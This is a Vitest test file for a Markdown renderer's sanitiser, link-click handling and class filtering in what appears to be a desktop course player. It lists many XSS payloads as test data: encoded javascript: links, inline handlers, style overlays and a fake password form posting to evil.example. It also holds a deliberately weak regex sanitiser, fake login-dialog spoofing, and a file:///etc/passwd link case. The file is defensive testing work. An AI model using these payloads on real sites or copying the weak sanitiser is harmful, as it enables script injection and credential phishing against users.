import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import DOMPurify from 'dompurify'
import hljs from 'highlight.js'
import { createMarked, followContentLink, renderMarkdown, sanitizeHtml, type ContentLinkOptions } from '@/markdown'
import { mockChannel } from '../channel'

// Parses rendered HTML the way the page inserts it, so the checks look at elements, not text.
function dom(html: string): HTMLElement {
  const root = document.createElement('div')
  root.innerHTML = html
  return root
}

// What in rendered content could run script, leave the page or pass for the program's own UI:
// one description per finding, none for harmless content. Attribute values are read after the
// parser has decoded them, and an address is judged the way the browser's URL parser reads it
// (leading controls and spaces dropped, tabs and line breaks removed anywhere, any case).
const CONTROLS = 'form, input, button, select, textarea, option, optgroup, label, datalist, output, fieldset'
const ACTIVE = 'script, iframe, frame, object, embed, style, link, meta, base'
function harm(root: HTMLElement): string[] {
  const found: string[] = []
  for (const el of root.querySelectorAll(`${CONTROLS}, ${ACTIVE}`)) found.push(`<${el.localName}>`)
  for (const el of root.querySelectorAll('*')) {
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase()
      if (name.startsWith('on') || name === 'style' || name === 'formaction' || name === 'action' || name === 'srcdoc')
        found.push(`${el.localName}[${name}]`)
      const address = attr.value.replace(/^[\u0000-\u0020]+/, '').replace(/[\t\n\r]/g, '').toLowerCase()
      if (/^(javascript|vbscript):/.test(address)) found.push(`${el.localName}[${name}] script address`)
    }
  }
  return found
}

// A sanitiser of the kind that looks safe and is not: patterns over the text instead of a parse.
// Each row of the table below must get past it, so that the table keeps testing a real parse.
function naiveSanitize(html: string): string {
  return html
    .replace(/<script[^>]*>[\s\S]*?<\/script>/g, '')
    .replace(/<iframe[^>]*>[\s\S]*?<\/iframe>/g, '')
    .replace(/ on[a-z]+="[^"]*"/g, '')
    .replace(/javascript:/g, '')
}

const HOSTILE: [string, string][] = [
  ['an image with an error handler', '<img src=x onerror="alert(1)">'],
  ['a script element', '<script>alert(1)</script>\n\ntext'],
  ['a javascript: link', '[click](javascript:alert(1))'],
  ['a javascript: link written as HTML', '<a href="JaVaScRiPt:alert(1)">x</a>'],
  ['an inline handler on any element', '<p onclick="alert(1)" onmouseover="alert(2)">hi</p>'],
  ['an iframe with a data address', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>'],
  ['a form whose address is script', '<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">go</button></form>'],
  ['an SVG with a script address', '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>'],
  // Addresses that spell javascript: in ways a pattern over the text does not see.
  ['a javascript: link in decimal entities', '<a href="&#106;&#97;&#118;&#97;script:alert(1)">x</a>'],
  ['a javascript: link in hexadecimal entities without semicolons', '<a href="&#x6A&#x61vascript:alert(1)">x</a>'],
  ['a javascript: link with a named colon', '<a href="javascript&colon;alert(1)">x</a>'],
  ['a javascript: link broken by a tab and a line break', '<a href="jav&#x09;ascr&#x0A;ipt:alert(1)">x</a>'],
  ['a javascript: link after control characters', '<a href="&#x01;&#x1F; JavaScript:alert(1)">x</a>'],
  ['a Markdown link to an entity-encoded javascript: address', '[x](&#106;avascript:alert(1))'],
  ['an image whose address is encoded script', '<img src="x" srcset="&#106;avascript:alert(1)">'],
  // Handlers in any case and any spelling of the attribute.
  ['a handler in mixed case', '<img src=x OnErRoR="alert(1)">'],
  ['a handler without quotes', '<img src=x onerror=alert(1)>'],
  ['an SVG with an unquoted load handler', '<svg onload=alert(1)><circle r="1"/></svg>'],
  ['a handler in single quotes on a details element', "<details open ontoggle='alert(1)'><summary>x</summary></details>"],
  // Style: the policy blocks inline styles at run time, but the content must not carry them.
  ['a style attribute that covers the window', '<p style="position:fixed;inset:0;z-index:9999">请重新登录</p>'],
  ['a style attribute with a script address', '<div style="background:url(javascript:alert(1))">x</div>'],
  ['a style element', '<style>.app-container{display:none}</style>\n\ntext'],
  ['a style element after text', 'text\n\n<div><style>.app-container{display:none}</style></div>'],
  ['a style element in an SVG', '<svg><style>*{visibility:hidden}</style></svg>'],
  // Forms: a fake password prompt that sends what is typed elsewhere.
  [
    'a password form',
    '<form action="https://evil.example/c" method="get"><label for="pw">请重新输入密码</label><input id="pw" type="password" name="pw"><button type="submit">确认</button></form>',
  ],
  ['form controls outside a form', '<input name="q" form="f"><textarea>x</textarea><select><option>a</option></select>'],
  ['a button that submits elsewhere', '<button formaction="https://evil.example/c" formmethod="get">go</button>'],
  ['a label bound to a control', '<label>密码 <input type="password"></label>'],
  // Image maps: each area is a link of its own.
  ['an image map area with a script address', '<img src="x.png" usemap="#m"><map name="m"><area shape="rect" coords="0,0,9,9" href="JaVaScRiPt:alert(1)"></map>'],
  ['an image map area with an entity-encoded script address', '<map name="m"><area href="&#106;avascript:alert(1)" alt="x"></map>'],
]

describe('renderMarkdown sanitising', () => {
  it.each(HOSTILE)('%s comes out harmless', (_case, md) => {
    const root = dom(renderMarkdown(md))
    expect(harm(root)).toEqual([])
  })

  it.each(HOSTILE.slice(8))('%s gets past a sanitiser made of patterns', (_case, md) => {
    const marked = createMarked()
    const root = dom(naiveSanitize(marked.parse(md, { async: false }) as string))
    expect(harm(root)).not.toEqual([])
  })

  it('keeps the text of what it removes', () => {
    const root = dom(renderMarkdown('<form><label>请重新输入密码</label><button>确认</button></form><p style="color:red">注意</p>'))
    expect(root.textContent).toContain('注意')
    expect(root.querySelector('p')?.hasAttribute('style')).toBe(false)
  })

  it('keeps ordinary links, images and the highlighting of a fenced block', () => {
    const root = dom(renderMarkdown('[docs](https://go.dev/doc/) ![logo](https://m.example/a.png)\n\n```go\nfunc main() {}\n```\n'))
    expect(root.querySelector('a')?.getAttribute('href')).toBe('https://go.dev/doc/')
    expect(root.querySelector('img')?.getAttribute('src')).toBe('https://m.example/a.png')
    const code = root.querySelector('pre > code')!
    expect(code.className).toBe('hljs language-go')
    expect(code.querySelector('span.hljs-keyword')?.textContent).toBe('func')
  })

  it('highlights a block without a known language as plain text and one without a mark not at all', () => {
    const root = dom(renderMarkdown('```klingon\nx <y>\n```\n\n```\nplain\n```\n'))
    const [unknown, bare] = root.querySelectorAll('pre > code')
    expect(unknown.className).toBe('hljs language-klingon')
    expect(unknown.textContent).toBe('x <y>\n')
    expect(unknown.children).toHaveLength(0)
    expect(bare.className).toBe('')
  })

  it('sanitises with a screen\'s own extensions too', () => {
    const marked = createMarked({ renderer: { link: ({ href, text }) => `<a href="${href}" onclick="go()">${text}</a>` } })
    const root = dom(renderMarkdown('[a](https://x.example)', marked))
    expect(root.querySelector('a')?.getAttribute('onclick')).toBeNull()
    expect(sanitizeHtml('<b onclick="x()">b</b>')).toBe('<b>b</b>')
  })
})

describe('a click on a link in rendered content', () => {
  afterEach(() => {
    vi.unstubAllGlobals()
    document.body.replaceChildren()
  })

  const DOC = 'https://media.example/course/lab-guide.md?sig=a'
  // An image map whose one area covers the image; the row ends the area's address.
  const MAP = '<img src="x.png" usemap="#m"><map name="m"><area shape="default" alt="x" href="'

  // Renders `md` into a container that handles its clicks, clicks its first link (or its first
  // element) and answers what the click did.
  // A click with another button than the primary one arrives as `auxclick`.
  async function clickIn(md: string, options: ContentLinkOptions, init: MouseEventInit = {}, as?: string) {
    const calls = mockChannel()
    const container = document.createElement('div')
    container.innerHTML = renderMarkdown(md)
    document.body.append(container)
    let href: string | null | undefined
    for (const type of ['click', 'auxclick'])
      container.addEventListener(type, (e) => (href = followContentLink(e as MouseEvent, options)))
    const target = container.querySelector('a strong, a, area') ?? container.firstElementChild!
    const type = as ?? ((init.button ?? 0) === 0 ? 'click' : 'auxclick')
    const event = new MouseEvent(type, { bubbles: true, cancelable: true, button: 0, ...init })
    target.dispatchEvent(event)
    await Promise.resolve()
    const opened = calls.filter((c) => c.name === 'plugin:opener|open_url').map((c) => (c.args as { url: string }).url)
    expect(calls.length).toBe(opened.length)
    return { href, opened, cancelled: event.defaultPrevented }
  }

  it.each<[string, string, string | undefined, string | null]>([
    ['a web address', '[docs](https://go.dev/doc/)', undefined, 'https://go.dev/doc/'],
    ['a plain web address in a document', '[x](http://example.com/a?b=1#c)', DOC, 'http://example.com/a?b=1#c'],
    ['a mail address', '[mail](mailto:teacher@example.com)', undefined, 'mailto:teacher@example.com'],
    ['a relative link in a document', '[下一章](chapter2.md)', DOC, 'https://media.example/course/chapter2.md'],
    ['a link up and with a query in a document', '[x](../b/c.md?x=1)', DOC, 'https://media.example/b/c.md?x=1'],
    ['a root-relative link in a document', '[x](/x.md)', DOC, 'https://media.example/x.md'],
    ['a scheme-relative link in a document', '[x](//other.example/y)', DOC, 'https://other.example/y'],
    ['a link inside emphasis', '[**粗体**](https://go.dev/)', undefined, 'https://go.dev/'],
    ['a relative link in a notice', '[下一章](chapter2.md)', undefined, null],
    ['a link without an extension in a notice', '[课程](courses)', undefined, null],
    ['a root-relative link in a notice', '[x](/player)', undefined, null],
    ['a fragment in a notice', '[top](#top)', undefined, null],
    ['a phone address', '[call](tel:+8610000)', undefined, null],
    ['a local file', '[x](file:///etc/passwd)', DOC, null],
    ['a page address', '[x](app://localhost/player)', undefined, null],
    ['a foreign scheme', '[x](ftp://example.com/)', DOC, null],
    ['a data address', '<a href="data:text/html,x">x</a>', DOC, null],
    ['an anchor without an address', '<a name="x">x</a>', DOC, null],
    ['an image map area in a notice', `${MAP}nothing-here.txt"></map>`, undefined, null],
    ['an image map area with a web address', `${MAP}https://go.dev/doc/"></map>`, undefined, 'https://go.dev/doc/'],
    ['an image map area in a document', `${MAP}chapter2.md"></map>`, DOC, 'https://media.example/course/chapter2.md'],
    ['an image map area with a page address', `${MAP}app://localhost/player"></map>`, undefined, null],
    ['an image map area without an address', '<img src="x.png" usemap="#m"><map name="m"><area shape="default" alt="x"></map>', DOC, null],
  ])('%s: never navigates, opens %s', async (_case, md, base, opened) => {
    const r = await clickIn(md, { base })
    expect(r.cancelled).toBe(true)
    expect(r.opened).toEqual(opened === null ? [] : [opened])
  })

  it.each<[string, MouseEventInit]>([
    ['Ctrl', { ctrlKey: true }],
    ['Shift', { shiftKey: true }],
    ['Alt', { altKey: true }],
  ])('a %s+click does the same as a click', async (_case, init) => {
    expect(await clickIn('[docs](https://go.dev/doc/)', {}, init)).toEqual({
      href: 'https://go.dev/doc/',
      opened: ['https://go.dev/doc/'],
      cancelled: true,
    })
  })

  it.each<[string, MouseEventInit, string | null, string[]]>([
    ['middle', { button: 1 }, 'https://go.dev/doc/', ['https://go.dev/doc/']],
    ['middle Ctrl+', { button: 1, ctrlKey: true }, 'https://go.dev/doc/', ['https://go.dev/doc/']],
    ['right', { button: 2 }, null, []],
    ['back', { button: 3 }, null, []],
  ])('a %s click never navigates and does no more than a click', async (_case, init, href, opened) => {
    expect(await clickIn('[docs](https://go.dev/doc/)', {}, init)).toEqual({ href, opened, cancelled: true })
  })

  // The engine reports the mouse's back and forward buttons as an auxclick with the primary
  // button's number, and with their own number in `buttons` while they are held.
  it.each<[string, MouseEventInit]>([
    ['back or forward, as the engine reports them', { button: 0 }],
    ['back, held', { button: 0, buttons: 8 }],
    ['forward, held', { button: 0, buttons: 16 }],
    ['back, by its own number', { button: 3 }],
  ])('an auxclick of %s follows no link', async (_case, init) => {
    for (const options of [{}, { base: DOC }, { open: false }])
      expect(await clickIn('[docs](https://go.dev/doc/)', options, init, 'auxclick')).toEqual({
        href: null,
        opened: [],
        cancelled: true,
      })
  })

  it('answers a middle click on a link to its caller as it does a click, and opens nothing itself', async () => {
    expect(await clickIn('[▶ 0:20](s-go-1!20)', { open: false }, { button: 1 })).toEqual({
      href: 's-go-1!20',
      opened: [],
      cancelled: true,
    })
    expect(await clickIn('<map name="m"><area href="s-go-1!20" alt="x"></map>', { open: false }, { button: 1 })).toEqual({
      href: 's-go-1!20',
      opened: [],
      cancelled: true,
    })
  })

  describe('a link to a place in the same content', () => {
    // The engine's layout, as far as scrolling goes: every box is tall enough to scroll, and the
    // element of `wanted` stands 700 pixels below the top of every other.
    let wanted: string | null = null
    const original = Element.prototype.getBoundingClientRect
    beforeEach(() => {
      Element.prototype.getBoundingClientRect = function (this: Element) {
        const top = wanted !== null && (this.id === wanted || this.getAttribute('name') === wanted) ? 700 : 0
        return { top, bottom: top, left: 0, right: 0, width: 0, height: 0, x: 0, y: top } as DOMRect
      }
      for (const [name, value] of [['scrollHeight', 5000], ['clientHeight', 300]] as const)
        Object.defineProperty(HTMLElement.prototype, name, { configurable: true, get: () => value })
    })
    afterEach(() => {
      Element.prototype.getBoundingClientRect = original
      delete (HTMLElement.prototype as { scrollHeight?: number }).scrollHeight
      delete (HTMLElement.prototype as { clientHeight?: number }).clientHeight
      wanted = null
    })

    // Renders `md` in a scrolling box inside a box of the window's layout that only clips, clicks
    // its first link, and answers what the click did and how far each box scrolled.
    async function scrollIn(md: string, options: ContentLinkOptions, init: MouseEventInit = {}, as?: string) {
      const layout = document.createElement('div')
      layout.style.overflow = 'hidden'
      const box = document.createElement('div')
      box.style.overflowY = 'auto'
      layout.append(box)
      document.body.append(layout)
      box.innerHTML = renderMarkdown(md)
      for (const type of ['click', 'auxclick']) box.addEventListener(type, (e) => followContentLink(e as MouseEvent, options))
      const calls = mockChannel()
      const event = new MouseEvent(as ?? ((init.button ?? 0) === 0 ? 'click' : 'auxclick'), {
        bubbles: true,
        cancelable: true,
        button: 0,
        ...init,
      })
      box.querySelector('a')!.dispatchEvent(event)
      await Promise.resolve()
      layout.remove()
      return { calls: calls.length, cancelled: event.defaultPrevented, box: box.scrollTop, layout: layout.scrollTop }
    }

    it.each<[string, string, string | null]>([
      ['a heading', '[跳到第九节](#section-9)\n\n# Intro\n\n## Section 9', 'user-content-section-9'],
      ['a repeated heading', '[x](#intro-1)\n\n# Intro\n\n# Intro', 'user-content-intro-1'],
      ['a Chinese heading, percent-encoded', '[x](#%E9%94%9A%E7%82%B9)\n\n## 锚点', 'user-content-锚点'],
      ['a Chinese heading, as written', '[x](#锚点)\n\n## 锚点', 'user-content-锚点'],
      ['a named anchor', '[x](#here)\n\n<a name="here"></a>', 'user-content-here'],
      ['an element with an id', '[x](#box)\n\n<div id="box">盒子</div>', 'user-content-box'],
      ['nothing of that name', '[x](#section-10)\n\n## Section 9', null],
      ['the page\'s own element, which the content cannot name', '[x](#app)', 'app'],
      ['an empty fragment', '[x](#)\n\n## Section 9', null],
      ['a fragment that is not UTF-8', '[x](#%FF)\n\n## Section 9', null],
    ])('scrolls the content\'s box alone to %s, and hands nothing on', async (_case, md, id) => {
      const page = document.createElement('div')
      page.id = 'app'
      document.body.append(page)
      const inContent = id !== null && id.startsWith('user-content-')
      for (const [options, init] of [
        [{}, {}],
        [{ base: DOC }, {}],
        [{ base: DOC }, { button: 1 }],
        [{ open: false }, {}],
      ] as [ContentLinkOptions, MouseEventInit][]) {
        wanted = id
        expect(await scrollIn(md, options, init)).toEqual({ calls: 0, cancelled: true, box: inContent ? 700 : 0, layout: 0 })
      }
      page.remove()
    })

    it('does not scroll for another button', async () => {
      for (const [init, as] of [
        [{ button: 0 }, 'auxclick'],
        [{ button: 2 }, undefined],
      ] as [MouseEventInit, string | undefined][]) {
        wanted = 'user-content-intro'
        expect(await scrollIn('[x](#intro)\n\n# Intro', {}, init, as)).toEqual({ calls: 0, cancelled: true, box: 0, layout: 0 })
      }
    })
  })

  it('leaves a link to its caller when asked, and a click beside a link alone', async () => {
    expect(await clickIn('[▶ 0:20](s-go-1!20) [docs](https://go.dev/doc/)', { open: false })).toEqual({
      href: 's-go-1!20',
      opened: [],
      cancelled: true,
    })
    expect(await clickIn('just text', { base: DOC })).toEqual({ href: null, opened: [], cancelled: false })
  })
})

// Classes in rendered content: only those the renderer writes itself survive, so that content
// cannot borrow the UI kit's look (a modal dialog, a full-window mask, a message) or the page's.
describe('classes and hooks in rendered content', () => {
  // Every class attribute of the output, in document order.
  const classes = (html: string) => [...dom(html).querySelectorAll('[class]')].map((e) => e.getAttribute('class'))

  it.each<[string, string, (string | null)[]]>([
    [
      'a fake dialog on the UI kit\'s overlay',
      '<div class="el-overlay"><div class="el-overlay-dialog"><div class="el-dialog is-align-center"><header class="el-dialog__header">登录已过期</header><footer class="el-dialog__footer"><span class="el-button el-button--primary">重新登录</span></footer></div></div></div>',
      [],
    ],
    ['the UI kit\'s full-window loading mask', '<div class="el-loading-mask is-fullscreen"><div class="el-loading-spinner"><p class="el-loading-text">加载中</p></div></div>', []],
    ['the UI kit\'s message', '<div class="el-message el-message--error" role="alert"><p class="el-message__content">登录已过期</p></div>', []],
    ['the page\'s own classes', '<div class="app-container"><div class="titlebar"><span class="titlebar-title">Tovik Player</span></div></div>', []],
    ['highlighting classes written as HTML', '<pre><code class="hljs language-go"><span class="hljs-keyword">func</span></code></pre>', ['hljs language-go', 'hljs-keyword']],
    ['a language class alone', '<code class="language-x">x</code>', ['language-x']],
    ['a language named like a class of the UI kit', '```el-dialog\nx\n```', ['hljs language-el-dialog']],
    ['a mix in one attribute', '<code class="el-overlay hljs is-fullscreen language-go el-dialog">x</code>', ['hljs language-go']],
    ['a tier of a scope after its "hljs-" token', '<span class="hljs-title function_ el-dialog">f</span>', ['hljs-title function_']],
    ['a tier of a scope without its "hljs-" token', '<span class="function_ inherited__ el-dialog">f</span>', []],
    ['odd spacing, case and characters', '<p class="\t el-dialog\nHLJS hljs-\u00a0 hljs-ok\f language-\u4e2d\u6587 \u00a0el-overlay">x</p>', ['hljs-ok language-中文']],
    ['a class written with entities', '<p class="el&#45;overlay &#x65;l-dialog">x</p>', []],
    ['classes on a link and an image', '<a class="el-button el-button--primary" href="https://x.example/">重新登录</a><img class="el-image-viewer__mask" src="x.png">', []],
    ['an attribute of ten thousand classes', `<p class="${'el-overlay '.repeat(10000)}hljs">x</p>`, ['hljs']],
    ['classes on deeply nested elements', `${'<div class="el-overlay">'.repeat(200)}x${'</div>'.repeat(200)}`, []],
  ])('%s', (_case, input, kept) => {
    const html = renderMarkdown(input)
    expect(classes(html)).toEqual(kept)
    // The element stays with its text; only its classes go.
    expect(dom(html).textContent?.trim()).toBe(dom(input.startsWith('```') ? html : input).textContent?.trim())
  })

  it('keeps what the renderer writes, in every language highlight.js knows, as it wrote it', () => {
    const sample = [
      '<!DOCTYPE html><div class="a" id=\'b\'>&amp; <?php echo $x; ?></div>',
      '#include <stdio.h>\n/* comment */ // line',
      'class A extends B { @Override public static void main(String[] args) { return 0x1F + 1e3; } }',
      'function f(a, b = "s") { const r = /re+/g; return `t${a}` } f(1)',
      'def g(x: int) -> str:\n    """doc"""\n    return f"{x!r}"',
      'SELECT * FROM t WHERE a = \'x\'; -- note',
      '$ ls -la | grep "x" > out.txt\n[section]\nkey = value',
    ].join('\n')
    const md = hljs.listLanguages().map((lang) => `\`\`\`${lang}\n${sample}\n\`\`\``).join('\n\n')
    const written = createMarked().parse(md, { async: false }) as string
    expect(renderMarkdown(md)).toBe(DOMPurify.sanitize(written))
    expect(classes(renderMarkdown(md)).some((c) => / [a-z]+_$/.test(c ?? ''))).toBe(true)
  })

  it('keeps the classes a screen\'s own renderer writes, for that screen only', () => {
    const chip = '<a href="s1!20" class="detail-link el-button">0:20</a>'
    expect(classes(sanitizeHtml(chip, ['detail-link']))).toEqual(['detail-link'])
    expect(classes(sanitizeHtml(chip))).toEqual([])
    expect(classes(sanitizeHtml('<p class="el-dialog">x</p>', ['detail-link']))).toEqual([])
  })

  it.each<[string, string, string, string | null]>([
    ['an id the page\'s style sheet uses', '<div id="app">x</div>', 'id', 'user-content-app'],
    ['the id of the UI kit\'s popup container', '<div id="el-popper-container-1234">x</div>', 'id', 'user-content-el-popper-container-1234'],
    ['a name that would become a property of the window', '<img src="x.png" name="currentUsername">', 'name', 'user-content-currentUsername'],
    ['the window shell\'s drag region', '<p data-tovik-drag-region>拖动</p>', 'data-tovik-drag-region', null],
    ['any other data attribute', '<p data-state="ready">x</p>', 'data-state', null],
  ])('%s', (_case, input, attribute, value) => {
    expect(dom(renderMarkdown(input)).firstElementChild?.getAttribute(attribute)).toBe(value)
  })

  it('gives an image\'s map the prefix of the map\'s name, so the map stays whole', () => {
    const shown = dom(renderMarkdown('<img src="x.png" usemap="#m"><map name="m"><area href="a.md"></map>'))
    expect(shown.querySelector('img')?.getAttribute('usemap')).toBe('#user-content-m')
    expect(shown.querySelector('map')?.getAttribute('name')).toBe('user-content-m')
  })
})
